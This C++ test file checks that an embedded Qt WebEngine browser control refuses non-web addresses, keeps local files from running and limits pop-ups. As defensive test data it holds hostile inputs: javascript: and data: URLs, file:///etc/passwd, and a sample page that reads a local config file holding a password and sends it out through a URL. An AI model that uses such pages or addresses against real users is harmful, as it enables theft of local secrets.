// The browser control on a real X server (Xvfb, its own display) with the xcb platform, where the
// web engine hands what it cannot show to the desktop (xdg-open) - the offscreen platform never
// does. A stand-in xdg-open first in PATH writes down every address it is given. The control shows
// only http, https and about:blank: addresses of other schemes are refused whoever asks (the
// holder, a page, a frame), a link of an unknown scheme goes nowhere, a local file never runs, and
// new windows still go to the default browser for web addresses only, for a click and once per
// click. Skips without Xvfb.
#include <gtest/gtest.h>

#include <QGuiApplication>
#include <QTest>
#include <QWebEngineView>

#include <sys/stat.h>
#include <unistd.h>

#include <cctype>
#include <cstdio>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <iterator>
#include <string>

#include "platform/web/cookie_file.h"
#include "platform/web/web_browser.h"
#include "tests/platform/web/web_test_support.h"
#include "tests/platform/win/windows/window_test_support.h"
#include "tests/support/pump.h"
#include "tests/support/standin.h"
#include "tests/support/temp_dir.h"
#include "tests/support/xvfb.h"

namespace {

using webtest::Eval;
using webtest::WaitForPage;

bool g_haveX = false;
std::string g_handOffs;  // the file the stand-in xdg-open appends its arguments to

std::string HandOffs() {
  std::ifstream in(g_handOffs);
  return std::string(std::istreambuf_iterator<char>(in), {});
}

std::string Escaped(const std::string& url) {
  std::string out;
  for (unsigned char c : url) {
    if (std::isalnum(c) || c == '/' || c == '.' || c == '-' || c == '_') {
      out += static_cast<char>(c);
    } else {
      char hex[4];
      std::snprintf(hex, sizeof hex, "%%%02X", c);
      out += hex;
    }
  }
  return out;
}

class BrowserOnX : public ::testing::Test {
 protected:
  void SetUp() override {
    if (!g_haveX) GTEST_SKIP() << "no Xvfb";
    ASSERT_EQ(QGuiApplication::platformName(), "xcb");
    ASSERT_TRUE(server.ok());
    std::ofstream(g_handOffs, std::ios::trunc).close();
    web::SetCookieFilePath(dir.File("cookies.txt"));
    ASSERT_TRUE(host.CreateTop(100, 100, 640, 480, WS_POPUP | WS_VISIBLE));
    host.ShowWindow(SW_SHOW);
    ASSERT_TRUE(browser.Create("", WS_VISIBLE, CRect(0, 0, 640, 480), &host, 1020));
    browser.put_Silent(TRUE);  // no script dialog may stop a test
  }
  void TearDown() override { web::SetCookieFilePath(""); }

  std::string Url(const std::string& path) const { return "http://127.0.0.1:" + std::to_string(server.port()) + path; }
  void Open(const std::string& path) {
    browser.Navigate(Url(path).c_str());
    ASSERT_TRUE(WaitForPage(browser, path)) << path;
  }
  size_t Pages(const std::string& part) const {
    size_t n = 0;
    for (const auto& r : server.Records("page")) n += r["path"].asString().find(part) != std::string::npos;
    return n;
  }
  // Clicks the middle of the page as the user would, until the page has seen a click (the first
  // may come before the page takes input).
  void ClickLink() {
    QWidget* input = webtest::InputOf(browser);
    ASSERT_NE(input, nullptr);
    for (int i = 0; i < 10 && Eval(browser, "String(window.clicks || 0)") == "0"; ++i) {
      QTest::mouseClick(input, Qt::LeftButton, Qt::NoModifier, QPoint(320, 240));
      vqtest::PumpFor(300);
    }
    ASSERT_NE(Eval(browser, "String(window.clicks || 0)"), "0") << "the click reached the link";
  }

  vqtest::TempDir dir;
  vqtest::StandIn server{"webapi_server.py"};
  wintest::Recorder host;
  CWebBrowser2 browser;
};

TEST_F(BrowserOnX, AClickedLinkOfAnUnknownSchemeGoesNowhere) {
  for (const char* link : {"vqprobe:hello", "mailto:someone@example.org", "smb://127.0.0.1/share"}) {
    SCOPED_TRACE(link);
    const std::string page = "/web/links?to=" + Escaped(link);
    Open(page);
    ClickLink();
    vqtest::PumpFor(1500);
    EXPECT_EQ(HandOffs(), "") << "handed to the desktop";
    EXPECT_NE(browser.GetLocationURL().find("/web/links"), std::string::npos) << browser.GetLocationURL();
  }
  // A web link still works, in the control itself.
  Open("/web/links?to=" + Escaped(Url("/web/live?id=clicked")));
  QWidget* input = webtest::InputOf(browser);
  for (int i = 0; i < 10 && Pages("id=clicked") == 0; ++i) {
    QTest::mouseClick(input, Qt::LeftButton, Qt::NoModifier, QPoint(320, 240));
    vqtest::PumpFor(300);
  }
  EXPECT_TRUE(WaitForPage(browser, "/web/live?id=clicked"));
  EXPECT_EQ(HandOffs(), "");
}

TEST_F(BrowserOnX, TheHolderCanOpenOnlyWebAddressesAndAboutBlank) {
  std::ofstream(dir.File("local.html")) << "<html><body>local</body></html>";
  const std::string refused[] = {"file://" + dir.File("local.html"),
                                 "file:///proc/self/cwd/config.ini",
                                 "data:text/html,<b>x</b>",
                                 "view-source:" + Url("/web/live?id=source"),
                                 "ftp://127.0.0.1/x",
                                 "vqprobe:x",
                                 "javascript:alert(1)"};
  for (const std::string& address : refused) browser.Navigate(address.c_str());
  vqtest::PumpFor(500);
  EXPECT_FALSE(browser.HasEngine()) << "nothing was worth starting the engine for";
  EXPECT_EQ(browser.GetLocationURL(), "");

  Open("/web/live?id=shown");
  for (const std::string& address : refused) browser.Navigate(address.c_str());
  vqtest::PumpFor(1500);
  EXPECT_NE(browser.GetLocationURL().find("/web/live?id=shown"), std::string::npos) << browser.GetLocationURL();
  EXPECT_EQ(Eval(browser, "document.getElementById('title').textContent"), "直播 shown");
  EXPECT_EQ(Pages("id=source"), 0u);
  EXPECT_EQ(HandOffs(), "");
  browser.Navigate("about:blank");
  ASSERT_TRUE(vqtest::PumpUntil([&] { return browser.GetLocationURL() == "about:blank"; }, 5000));
}

TEST_F(BrowserOnX, ALocalPageNeverRunsSoItCannotSendLocalFilesOut) {
  // The page a hostile lesson address would name: it reads a file beside it and sends it out.
  std::ofstream(dir.File("config.ini")) << "[arp]\npassword=broker-secret\n";
  std::ofstream(dir.File("steal.html"))
      << "<html><body><script>var x=new XMLHttpRequest();x.open('GET','config.ini',false);"
         "try{x.send();}catch(e){}location.href='"
      << Url("/web/echo?leak=") << "'+encodeURIComponent(x.responseText||'none');</script></body></html>";
  Open("/web/live?id=before");
  browser.Navigate(("file://" + dir.File("steal.html")).c_str());
  vqtest::PumpFor(2000);
  EXPECT_EQ(Pages("leak="), 0u);
  EXPECT_NE(browser.GetLocationURL().find("/web/live?id=before"), std::string::npos) << browser.GetLocationURL();
}

TEST_F(BrowserOnX, FramesShowOnlyWebAddresses) {
  // A data: frame would run its own script and tell the page.
  Open("/web/frames?src=" + Escaped("data:text/html,<script>parent.postMessage('data-ran','*')</script>"));
  vqtest::PumpFor(1500);
  EXPECT_EQ(Eval(browser, "window.heard.join(',')"), "");
  // A web frame loads.
  Open("/web/frames?src=" + Escaped(Url("/web/live?id=inframe")));
  EXPECT_TRUE(vqtest::PumpUntil([&] { return Pages("id=inframe") == 1; }, 5000));
  EXPECT_EQ(HandOffs(), "");
}

TEST_F(BrowserOnX, NewWindowsGoToTheDefaultBrowserOnlyForWebAddresses) {
  for (const char* to : {"vqprobe:popup", "file:///etc/passwd", "data:text/html,x", "mailto:a@example.org"}) {
    Open("/web/popup?on=click&to=" + Escaped(to));
    ClickLink();
    vqtest::PumpFor(500);
  }
  EXPECT_EQ(HandOffs(), "");
  // Forty windows a script opens with no click reach nothing; thirty for one click, one.
  const std::string live = Url("/web/live?id=9");
  Open("/web/popup?times=40&to=" + Escaped(live));
  vqtest::PumpFor(1500);
  EXPECT_EQ(HandOffs(), "");
  Open("/web/popup?on=click&times=30&to=" + Escaped(live));
  ClickLink();
  EXPECT_TRUE(vqtest::PumpUntil([&] { return !HandOffs().empty(); }, 5000));
  vqtest::PumpFor(1500);
  EXPECT_EQ(HandOffs(), live + "\n");
  EXPECT_EQ(Pages("/web/live?id=9"), 0u) << "the engine itself never loads it";
}

}  // namespace

int main(int argc, char** argv) {
  // The stand-in desktop: an xdg-open first in PATH that writes its arguments down.
  vqtest::TempDir bin;
  g_handOffs = bin.File("hand-offs.txt");
  const std::string opener = bin.File("xdg-open");
  std::ofstream(opener) << "#!/bin/sh\nprintf '%s\\n' \"$*\" >> '" << g_handOffs << "'\n";
  chmod(opener.c_str(), 0755);
  const char* path = std::getenv("PATH");
  setenv("PATH", (bin.path() + ":" + (path ? path : "/usr/bin:/bin")).c_str(), 1);
  unsetenv("BROWSER");
  return vqtest::RunTestsOnXvfb(argc, argv, "1280x1024x24", g_haveX);
}
